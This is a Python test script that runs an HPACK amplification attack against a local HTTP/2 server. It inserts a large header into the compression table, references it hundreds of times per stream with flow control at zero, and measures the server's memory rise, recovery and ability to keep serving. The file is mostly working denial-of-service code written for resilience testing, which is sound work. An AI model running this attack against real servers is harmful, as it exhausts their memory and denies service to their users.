#!/usr/bin/python3
"""HPACK amplification against a running lantrel server on 127.0.0.1.

Each connection enters one 4,000-octet field into the server's HPACK table,
then opens up to 250 streams whose header blocks reference it 257 times:
4.3 KB on the wire, about 1.04 MB decoded, just under the header list
limit. The client allows no DATA at all (initial window 0, the connection
window never opened), so every handler waits with its request. After
holding the streams, the connections close.

Measured from /proc/PID/status: the server's RSS before, at the peak (and
per connection), and after the close; how long RSS took to come back.
Holds when the rise is at most --max-rise MiB and RSS is back within
--back-mib of the start within --settle seconds (the RSS reported "after"
is the one at the end of those seconds). A concurrent client
fetches a small file during the hold and must be served.

usage: hpack_amplification.py PORT PID [--path /1k.txt] [--connections 4]
       [--streams 250] [--hold 3] [--settle 10] [--json]

Uses Debian's python3-hyperframe and python3-h2; run with /usr/bin/python3.
"""
import argparse
import json
import socket
import ssl
import sys
import time

import h2.config
import h2.connection
import h2.events
import hyperframe.frame as hf

PREFACE = b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n"
MIB = 1 << 20
REFUSED_STREAM = 0x7


def rss(pid):
    with open(f"/proc/{pid}/status") as f:
        for line in f:
            if line.startswith("VmRSS:"):
                return int(line.split()[1]) * 1024
    raise RuntimeError("no VmRSS")


def tls_socket(port, alpn=("h2",)):
    ctx = ssl.create_default_context()
    ctx.check_hostname = False
    ctx.verify_mode = ssl.CERT_NONE
    ctx.set_alpn_protocols(list(alpn))
    raw = socket.create_connection(("127.0.0.1", port), timeout=10)
    tls = ctx.wrap_socket(raw, server_hostname="localhost")
    if tls.selected_alpn_protocol() != alpn[0]:
        raise RuntimeError("ALPN did not select " + alpn[0])
    return tls


def hpack_int(value, prefix_bits, first=0):
    limit = (1 << prefix_bits) - 1
    if value < limit:
        return bytes([first | value])
    out = [first | limit]
    value -= limit
    while value >= 128:
        out.append(value % 128 | 0x80)
        value //= 128
    out.append(value)
    return bytes(out)


def hpack_str(s):
    return hpack_int(len(s), 7) + s  # no Huffman coding


def request_block(path, first, refs=257):
    # GET, https (static indices 2 and 7), the path as a literal without
    # indexing (name index 4), then the big field: entered into the table
    # by the first block (literal with incremental indexing, new name), then
    # referenced as dynamic index 62.
    b = b"\x82\x87" + hpack_int(4, 4) + hpack_str(path.encode())
    if first:
        b += b"\x40" + hpack_str(b"x-big") + hpack_str(b"v" * 4000)
        refs -= 1
    return b + b"\xbe" * refs


class Attacker:
    """One connection: sends its streams and reads what the server answers,
    on the caller's thread (an SSL socket is not shared between threads)."""

    def __init__(self, port, path, streams):
        self.sock = tls_socket(port)
        self.path = path
        self.streams = streams
        self.buf = b""
        self.wire = 0
        self.opened = 0
        self.refused = 0
        self.resets = {}
        self.replies = 0
        self.goaway = None
        self.closed = False

    def send(self, data):
        self.wire += len(data)
        self.sock.settimeout(10)
        self.sock.sendall(data)

    def start(self):
        settings = hf.SettingsFrame(0)
        settings.settings = {hf.SettingsFrame.INITIAL_WINDOW_SIZE: 0}
        self.send(PREFACE + settings.serialize())
        out = b""
        for i in range(self.streams):
            f = hf.HeadersFrame(2 * i + 1)
            f.data = request_block(self.path, i == 0)
            f.flags.add("END_HEADERS")
            f.flags.add("END_STREAM")
            out += f.serialize()
            self.opened += 1
            if len(out) > 64 << 10:
                self.send(out)
                self.poll(0)
                out = b""
        if out:
            self.send(out)

    def answered(self):
        return self.replies + sum(self.resets.values())

    def poll(self, wait):
        """Reads and parses what has arrived, waiting at most wait seconds."""
        if self.closed:
            return
        try:
            self.sock.settimeout(wait if wait > 0 else 0.001)
            while True:
                data = self.sock.recv(1 << 16)
                if not data:
                    self.closed = True
                    return
                self.buf += data
                self.parse()
                self.sock.settimeout(0.001)
        except (socket.timeout, ssl.SSLWantReadError):
            return
        except (OSError, ssl.SSLError):
            self.closed = True

    def parse(self):
        while len(self.buf) >= 9:
            frame, length = hf.Frame.parse_frame_header(memoryview(self.buf[:9]))
            if len(self.buf) < 9 + length:
                return
            frame.parse_body(memoryview(self.buf[9:9 + length]))
            self.buf = self.buf[9 + length:]
            if isinstance(frame, hf.SettingsFrame) and "ACK" not in frame.flags:
                self.send(hf.SettingsFrame(0, flags=["ACK"]).serialize())
            elif isinstance(frame, hf.RstStreamFrame):
                self.resets[frame.error_code] = self.resets.get(frame.error_code, 0) + 1
                if frame.error_code == REFUSED_STREAM:
                    self.refused += 1
            elif isinstance(frame, hf.HeadersFrame):
                self.replies += 1
            elif isinstance(frame, hf.GoAwayFrame):
                self.goaway = frame.error_code

    def close(self):
        try:
            self.sock.shutdown(socket.SHUT_RDWR)
        except OSError:
            pass
        self.sock.close()


def watch(attackers, pid, seconds, peak):
    """Reads from every connection for a while; the highest RSS seen."""
    end = time.monotonic() + seconds
    while time.monotonic() < end:
        for a in attackers:
            a.poll(0.01)
        peak = max(peak, rss(pid))
    return peak


def fetch(port, path, timeout=5.0):
    """A well-behaved client: one GET on a fresh HTTP/2 connection; the
    status, or an error text."""
    try:
        sock = tls_socket(port)
        sock.settimeout(timeout)
        conn = h2.connection.H2Connection(h2.config.H2Configuration(client_side=True))
        conn.initiate_connection()
        sid = conn.get_next_available_stream_id()
        conn.send_headers(sid, [(":method", "GET"), (":scheme", "https"), (":authority", "localhost"),
                                (":path", path)], end_stream=True)
        sock.sendall(conn.data_to_send())
        status = None
        deadline = time.monotonic() + timeout
        while time.monotonic() < deadline:
            data = sock.recv(1 << 16)
            if not data:
                return "closed"
            for e in conn.receive_data(data):
                if isinstance(e, h2.events.ResponseReceived) and e.stream_id == sid:
                    status = int(dict(e.headers)[b":status"])
                elif isinstance(e, h2.events.DataReceived):
                    conn.acknowledge_received_data(e.flow_controlled_length, e.stream_id)
                elif isinstance(e, (h2.events.StreamEnded, h2.events.StreamReset)) and e.stream_id == sid:
                    sock.close()
                    return status if status is not None else "reset"
            sock.sendall(conn.data_to_send())
        return "timeout"
    except (OSError, ssl.SSLError, RuntimeError) as e:
        return str(e)


def run(port, pid, path="/1k.txt", connections=4, streams=250, hold=3.0, settle=10.0, max_rise=128,
        back_mib=16, log=None):
    time.sleep(0.2)
    before = rss(pid)
    peak = before
    per_connection = []
    attackers = []
    for _ in range(connections):
        a = Attacker(port, path, streams)
        a.start()
        attackers.append(a)
        # The server answers every stream (a reply's HEADERS need no
        # window, a refusal is a RST_STREAM) before the next connection
        # starts, so each connection's share is seen.
        end = time.monotonic() + 20
        while a.answered() < a.opened and not a.closed and time.monotonic() < end:
            peak = watch(attackers, pid, 0.1, peak)
        peak = watch(attackers, pid, 0.2, peak)
        per_connection.append(peak)
    served = fetch(port, path)
    peak = watch(attackers, pid, hold, peak)
    for a in attackers:
        a.close()
    closed_at = time.monotonic()
    back_after = None
    after = rss(pid)
    while time.monotonic() - closed_at < settle:
        after = rss(pid)
        if back_after is None and after - before <= back_mib * MIB:
            back_after = time.monotonic() - closed_at
        time.sleep(0.05)
    rise = peak - before
    steps = [per_connection[0] - before] + [per_connection[i] - per_connection[i - 1]
                                            for i in range(1, len(per_connection))]
    result = {
        "connections": connections,
        "streams_sent": sum(a.opened for a in attackers),
        "refused": sum(a.refused for a in attackers),
        "replies": sum(a.replies for a in attackers),
        "goaways": [a.goaway for a in attackers if a.goaway is not None],
        "wire_bytes": sum(a.wire for a in attackers),
        "rss_before_mib": before / MIB,
        "rss_peak_mib": peak / MIB,
        "rss_rise_mib": rise / MIB,
        "rise_per_connection_mib": [s / MIB for s in steps],
        "rss_after_mib": after / MIB,
        "back_after_s": back_after,
        "concurrent_fetch": served,
    }
    result["held"] = rise <= max_rise * MIB and back_after is not None and served == 200
    return result


def main():
    p = argparse.ArgumentParser(description=__doc__.split("\n\n")[0])
    p.add_argument("port", type=int)
    p.add_argument("pid", type=int)
    p.add_argument("--path", default="/1k.txt")
    p.add_argument("--connections", type=int, default=4)
    p.add_argument("--streams", type=int, default=250)
    p.add_argument("--hold", type=float, default=3.0)
    p.add_argument("--settle", type=float, default=10.0)
    p.add_argument("--max-rise", type=float, default=128, help="MiB")
    p.add_argument("--back-mib", type=float, default=16, help="MiB above the start that counts as back")
    p.add_argument("--json", action="store_true")
    a = p.parse_args()
    r = run(a.port, a.pid, a.path, a.connections, a.streams, a.hold, a.settle, a.max_rise, a.back_mib)
    if a.json:
        print(json.dumps(r))
    else:
        back = f"{r['back_after_s']:.1f} s" if r["back_after_s"] is not None else f"not within {a.settle:.0f} s"
        print(f"{r['connections']} connections, {r['streams_sent']} streams, {r['wire_bytes'] / 1e6:.2f} MB sent; "
              f"{r['refused']} refused, {r['replies']} replies, GOAWAY {r['goaways'] or 'none'}")
        print(f"RSS before {r['rss_before_mib']:.1f} MiB, peak {r['rss_peak_mib']:.1f} MiB "
              f"(+{r['rss_rise_mib']:.1f}; per connection " +
              ", ".join(f"+{s:.1f}" for s in r["rise_per_connection_mib"]) +
              f"); back within {a.back_mib:.0f} MiB of the start: {back}; {a.settle:.0f} s after the close "
              f"{r['rss_after_mib']:.1f} MiB")
        print(f"concurrent fetch: {r['concurrent_fetch']}")
        print("held" if r["held"] else "NOT held")
    sys.exit(0 if r["held"] else 1)


if __name__ == "__main__":
    main()
